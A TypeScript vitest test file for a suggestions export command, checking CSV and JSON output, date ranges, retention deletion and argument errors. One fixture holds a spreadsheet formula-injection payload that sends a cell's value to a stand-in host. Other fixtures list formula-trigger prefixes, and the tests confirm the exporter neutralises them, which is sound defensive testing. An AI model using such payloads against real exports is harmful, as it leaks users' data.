import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { closeDb, DB_FILE_NAME, openDb } from '../src/storage/db';
import { createSuggestionRepository, type NewSuggestion } from '../src/storage/suggestions';
import { makeTempDir } from '../src/testing/harness';
import { runSuggestionExport } from './suggestions';

let temp: ReturnType<typeof makeTempDir>;
beforeEach(() => {
  temp = makeTempDir('suggestions-export-');
});
afterEach(() => temp.remove());

const DAY_MS = 24 * 60 * 60 * 1000;

/** Stores suggestions created at the given times in a database in the temp folder. */
async function seed(rows: [created: Date, suggestion: Partial<NewSuggestion>][]): Promise<void> {
  const db = openDb(temp.dir);
  const suggestions = createSuggestionRepository(db);
  // Rows are added one after another, so their ids follow the order of the list, which the CSV
  // test relies on.
  for (const [created, suggestion] of rows) {
    await suggestions.add(
      { name: 'N', phone_no: '0123456789', email: 'a@b.cd', message: 'M', ...suggestion },
      created,
    );
  }
  closeDb(db);
}

/** The command on the temp folder's database, with its output collected. */
async function run(args: string[], env: Record<string, string> = {}) {
  let out = '';
  let err = '';
  // The caller's settings come after DATA_DIR, so a test can point the command at another folder.
  const code = await runSuggestionExport(args, { DATA_DIR: temp.dir, ...env }, temp.dir, {
    out: { write: (text: string) => (out += text) },
    err: { write: (text: string) => (err += text) },
  });
  return { code, out, err };
}

describe('npm run suggestions', () => {
  // The UTC day that many days ago, at a fixed hour. With hour 0 or 23 a row can be put near the
  // edge of a day, whatever time the tests run at.
  const recent = (daysAgo: number, hour = 12) => {
    const day = new Date(Date.now() - daysAgo * DAY_MS);
    return new Date(Date.UTC(day.getUTCFullYear(), day.getUTCMonth(), day.getUTCDate(), hour));
  };

  it('prints every kept suggestion as CSV, oldest first, quoted where needed and safe to open', async () => {
    // The newer row is stored first and gets id 1. The expected output starts with id 2, which
    // shows that the order comes from the creation time and not from the id.
    await seed([
      [recent(2), { name: 'Asha, "A."', message: 'line 1\nline 2', email: 'asha@school.in' }],
      [recent(3), { name: '=HYPERLINK("http://x.example/?"&A1)', phone_no: '+911234567', message: 'ગણિત' }],
    ]);
    const { code, out, err } = await run([]);
    expect(code).toBe(0);
    const [older, newer] = [recent(3).toISOString(), recent(2).toISOString()];
    // The name starting with "=" and the phone number starting with "+" get a leading quote mark,
    // so a spreadsheet reads them as text. Cells with a comma, quote or line break are wrapped in
    // double quotes, and inner quotes are doubled.
    expect(out).toBe(
      'id,created_at,name,phone_no,email,message\n' +
        `2,${older},"'=HYPERLINK(""http://x.example/?""&A1)",'+911234567,a@b.cd,ગણિત\n` +
        `1,${newer},"Asha, ""A.""",0123456789,asha@school.in,"line 1\nline 2"\n`,
    );
    // The count goes to `err`, so `out` can be saved as a clean CSV file.
    expect(err).toBe(`2 suggestions from ${path.join(temp.dir, DB_FILE_NAME)}\n`);
  });

  it('prints JSON records, the days of --since and --until included whole', async () => {
    await seed([
      [recent(10), { name: 'too early' }],
      [recent(9, 0), { name: 'first hour of since' }],
      [recent(7, 23), { name: 'last hour of until' }],
      [recent(6, 0), { name: 'too late' }],
    ]);
    const day = (daysAgo: number) => recent(daysAgo).toISOString().slice(0, 10);
    // The range runs from midnight nine days ago up to, but not including, midnight six days ago.
    // The row at 23:00 on the `--until` day is therefore kept, and the one an hour later falls
    // exactly on the excluded end.
    const { code, out } = await run(['--format', 'json', '--since', day(9), '--until', day(7)]);
    expect(code).toBe(0);
    const records = JSON.parse(out) as Record<string, unknown>[];
    expect(records.map((record) => record.name)).toEqual(['first hour of since', 'last hour of until']);
    expect(Object.keys(records[0] ?? {})).toEqual([
      'id',
      'created_at',
      'name',
      'phone_no',
      'email',
      'message',
    ]);

    // The same instant is given for both ends. It still matches one row, because the command moves
    // the end on by a millisecond.
    const exact = await run([
      '--format=json',
      '--since',
      recent(9, 0).toISOString(),
      '--until',
      recent(9, 0).toISOString(),
    ]);
    expect((JSON.parse(exact.out) as unknown[]).length).toBe(1);
    // The newest row is six days old, so nothing matches, and the output must still be valid JSON.
    expect((await run(['--format', 'json', '--since', day(1)])).out).toBe('[]\n');
  });

  it('deletes what is past the retention before printing', async () => {
    await seed([
      [recent(40), { name: 'expired' }],
      [recent(20), { name: 'kept' }],
    ]);
    const { out, err } = await run(['--format', 'json'], { SUGGESTION_RETENTION_DAYS: '30' });
    expect((JSON.parse(out) as { name: string }[]).map((record) => record.name)).toEqual(['kept']);
    expect(err).toContain('Deleted 1 suggestion older than 30 days.');
    // This run has no retention setting, and the default of 180 days would keep a row 40 days old.
    // Its absence shows that the first run deleted it from the database rather than just leaving
    // it out.
    expect((await run(['--format', 'json'])).out).not.toContain('expired');
  });

  it.each<[what: string, args: string[], message: RegExp]>([
    ['an unknown format', ['--format', 'xml'], /--format is csv or json/],
    ['a day that does not exist', ['--since', '2024-02-30'], /there is no day 2024-02-30/],
    ['a time without its zone', ['--until', '2024-02-01T10:00'], /--until takes a day/],
    ['a day written otherwise', ['--since', '01/02/2024'], /--since takes a day/],
    [
      'a range that ends before it starts',
      ['--since', '2024-03-01', '--until', '2024-02-01'],
      /--since is after/,
    ],
    ['an unknown option', ['--all'], /Unknown option '--all'/],
  ])('refuses %s with the usage', async (_what, args, message) => {
    await seed([]);
    const { code, out, err } = await run(args);
    expect(code).toBe(2);
    expect(out).toBe('');
    expect(err).toMatch(message);
    expect(err).toContain('Usage: npm run -s suggestions');
  });

  it('refuses a data folder without a database rather than creating one', async () => {
    const missing = path.join(temp.dir, 'elsewhere');
    const { code, err } = await run([], { DATA_DIR: missing });
    expect(code).toBe(1);
    expect(err).toContain(`No database at ${path.join(missing, DB_FILE_NAME)}`);
    // The folder must not appear either, since an empty database there would hide a mistyped
    // DATA_DIR.
    expect(fs.existsSync(missing)).toBe(false);
  });

  it('puts a quote mark before every cell a spreadsheet could read as a formula', async () => {
    const cases: [text: string, cell: string][] = [
      ['=1+1', "'=1+1"],
      ['@SUM(A1)', "'@SUM(A1)"],
      ['-2+3', "'-2+3"],
      [' =1+1', "' =1+1"],
      ['\t=1+1', "'\t=1+1"],
      ['\u00A0+1', "'\u00A0+1"],
      ['\u200B-1', "'\u200B-1"],
      ['\uFEFF@A1', "'\uFEFF@A1"],
      ['  \u00A0\u200B\uFEFF=1', "'  \u00A0\u200B\uFEFF=1"],
      ['＝1+1', "'＝1+1"],
      ['＋1', "'＋1"],
      ['－1', "'－1"],
      ['＠A1', "'＠A1"],
      ['\u3000＝1', "'\u3000＝1"],
      ['﹦1', "'﹦1"],
      // Blanks or marks before anything else, and signs inside the text, are left as written.
      [' hello', ' hello'],
      ['\u200Bhello', '\u200Bhello'],
      ['1-2=3', '1-2=3'],
      ['a@b.cd', 'a@b.cd'],
    ];
    await seed(
      cases.map(([text], index) => [new Date(Date.now() - (cases.length - index) * 1000), { message: text }]),
    );
    const { code, out } = await run([]);
    expect(code).toBe(0);
    const messages = parseCsv(out)
      .slice(1)
      .map((row) => row[5]);
    expect(cases.map(([text], index) => [text, messages[index]])).toEqual(cases);
  });

  it('runs as a command, with DATA_DIR relative to the folder it was started from', async () => {
    await seed([[recent(1), { name: 'from the command' }]]);
    const script = path.join(import.meta.dirname, 'suggestions.ts');
    const out = execFileSync(process.execPath, ['--import', 'tsx', script, '--format', 'json'], {
      cwd: import.meta.dirname,
      env: { ...process.env, INIT_CWD: path.dirname(temp.dir), DATA_DIR: path.basename(temp.dir) },
      encoding: 'utf8',
      stdio: ['ignore', 'pipe', 'pipe'],
    });
    expect((JSON.parse(out) as { name: string }[]).map((record) => record.name)).toEqual([
      'from the command',
    ]);
    // A process of its own, with tsx to start: seconds on a busy machine.
  }, 30_000);
});

/** The records of RFC 4180 CSV, each ended by a line break; throws on anything else. */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let record: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i += 1) {
    const char = text[i];
    if (quoted) {
      if (char !== '"') {
        cell += char;
      } else if (text[i + 1] === '"') {
        cell += '"';
        i += 1;
      } else if (text[i + 1] === ',' || text[i + 1] === '\n') {
        quoted = false;
      } else {
        throw new Error(`CSV: a closing quote ends no cell, at ${i}`);
      }
    } else if (char === '"') {
      if (cell !== '') throw new Error(`CSV: a quote inside an unquoted cell, at ${i}`);
      quoted = true;
    } else if (char === ',' || char === '\n') {
      record.push(cell);
      cell = '';
      if (char === '\n') {
        records.push(record);
        record = [];
      }
    } else {
      cell += char;
    }
  }
  if (quoted || cell !== '' || record.length > 0) throw new Error('CSV: the last record is not ended');
  return records;
}

describe("the README's export lines", () => {
  const root = path.resolve(import.meta.dirname, '..', '..');
  const HEADER = ['id', 'created_at', 'name', 'phone_no', 'email', 'message'];

  /** The command lines of the code block under the README's "Suggestions". */
  function documentedLines(): string[] {
    const readme = fs.readFileSync(path.join(root, 'README.md'), 'utf8');
    const section = readme.split(/^## Suggestions$/m)[1]?.split(/^## /m)[0] ?? '';
    const block = /```sh\n([\s\S]*?)```/.exec(section)?.[1] ?? '';
    return block.split('\n').filter((line) => line.trim() !== '');
  }

  /** What the output holds, as records of text; throws when it does not parse. */
  function records(format: 'csv' | 'json', out: string): Record<string, string>[] {
    if (format === 'json') {
      return (JSON.parse(out) as Record<string, unknown>[]).map((record) =>
        Object.fromEntries(Object.entries(record).map(([key, value]) => [key, String(value)])),
      );
    }
    const [header, ...rows] = parseCsv(out);
    expect(header).toEqual(HEADER);
    return rows.map((row) => Object.fromEntries(HEADER.map((key, at) => [key, row[at] ?? ''])));
  }

  it('write the data alone, CSV and JSON that parse, when run exactly as written', async () => {
    const seeded = [
      {
        created: '2024-05-10T09:00:00.000Z',
        name: 'Asha, "A."',
        csv: 'Asha, "A."',
        message: 'line 1\nline 2',
      },
      { created: '2024-05-31T23:30:00.000Z', name: '=1+1', csv: "'=1+1", message: 'ગણિત' },
      { created: '2024-06-01T00:00:00.000Z', name: 'June', csv: 'June', message: 'M' },
    ];
    await seed(seeded.map(({ created, name, message }) => [new Date(created), { name, message }]));
    // The shell of someone at the server: none of the variables npm set for this test run.
    const shell = Object.fromEntries(
      Object.entries(process.env).filter(
        ([name]) => !/^npm_/i.test(name) && !['INIT_CWD', 'DATABASE_URL'].includes(name),
      ),
    );
    const lines = documentedLines();
    const formats = lines.map((line) => (/--format[ =]json\b/.test(line) ? 'json' : 'csv'));
    expect(formats).toContain('csv');
    expect(formats).toContain('json');

    lines.forEach((line, index) => {
      const format = formats[index] ?? 'csv';
      // Standard output is what `> file` would write.
      const out = execFileSync('sh', ['-c', line], {
        cwd: root,
        env: { ...shell, DATA_DIR: temp.dir, SUGGESTION_RETENTION_DAYS: '36500' },
        encoding: 'utf8',
        stdio: ['ignore', 'pipe', 'pipe'],
      });
      const since = /--since (\S+)/.exec(line)?.[1] ?? '';
      const until = /--until (\S+)/.exec(line)?.[1] ?? '9999';
      const expected = seeded
        .map((row, at) => ({ ...row, id: String(at + 1) }))
        .filter(({ created }) => created >= since && created.slice(0, 10) <= until)
        .map(({ id, created, name, csv, message }) => ({
          id,
          created_at: created,
          name: format === 'csv' ? csv : name,
          phone_no: '0123456789',
          email: 'a@b.cd',
          message,
        }));
      expect(records(format, out), line).toEqual(expected);
    });
  }, 60_000);
});
